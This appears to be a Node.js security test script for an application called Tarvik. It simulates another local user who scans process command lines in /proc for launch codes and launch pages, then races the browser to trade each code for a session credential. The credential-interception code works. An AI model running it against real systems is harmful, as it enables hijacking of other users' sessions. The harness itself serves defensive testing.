// A local user other than the one running Tarvik, watching every command line for a launch
// code, or a launch page it could read one from, and trading what it finds for the credential
// faster than the browser. Each finding is a JSON line on stdout. It stops by itself.
import { readFileSync, readdirSync } from 'node:fs';
import { fileURLToPath } from 'node:url';

const [origin, ms] = [process.argv[2], Number(process.argv[3])];
const end = Date.now() + ms;
const seen = new Set();
const report = (finding) => process.stdout.write(JSON.stringify(finding) + '\n');

async function trade(code) {
  const answer = await fetch(`${origin}/__session`, {
    method: 'POST',
    headers: { 'content-type': 'application/json', origin },
    body: JSON.stringify({ code }),
  }).catch(() => undefined);
  const token = answer?.ok ? (await answer.json()).token : undefined;
  report({ kind: token ? 'credential' : 'refused', code });
}

function look(text) {
  for (const [, code] of text.matchAll(/launch=([\w-]+)/g)) {
    if (seen.has(code)) continue;
    seen.add(code);
    report({ kind: 'code' });
    void trade(code);
  }
  for (const [, page] of text.matchAll(/--app=(file:\/\/\S+?)(?:\0|$)/g)) {
    if (seen.has(page)) continue;
    seen.add(page);
    try {
      const html = readFileSync(fileURLToPath(page), 'utf8');
      report({ kind: 'page-read', page });
      look(html);
    } catch (error) {
      report({ kind: 'page-refused', page, error: error.code });
    }
  }
}

while (Date.now() < end) {
  for (const pid of readdirSync('/proc')) {
    if (!/^\d+$/.test(pid) || Number(pid) === process.pid) continue;
    try {
      look(readFileSync(`/proc/${pid}/cmdline`, 'latin1'));
    } catch {
      // the process ended
    }
  }
  await new Promise((resolve) => setImmediate(resolve));
}
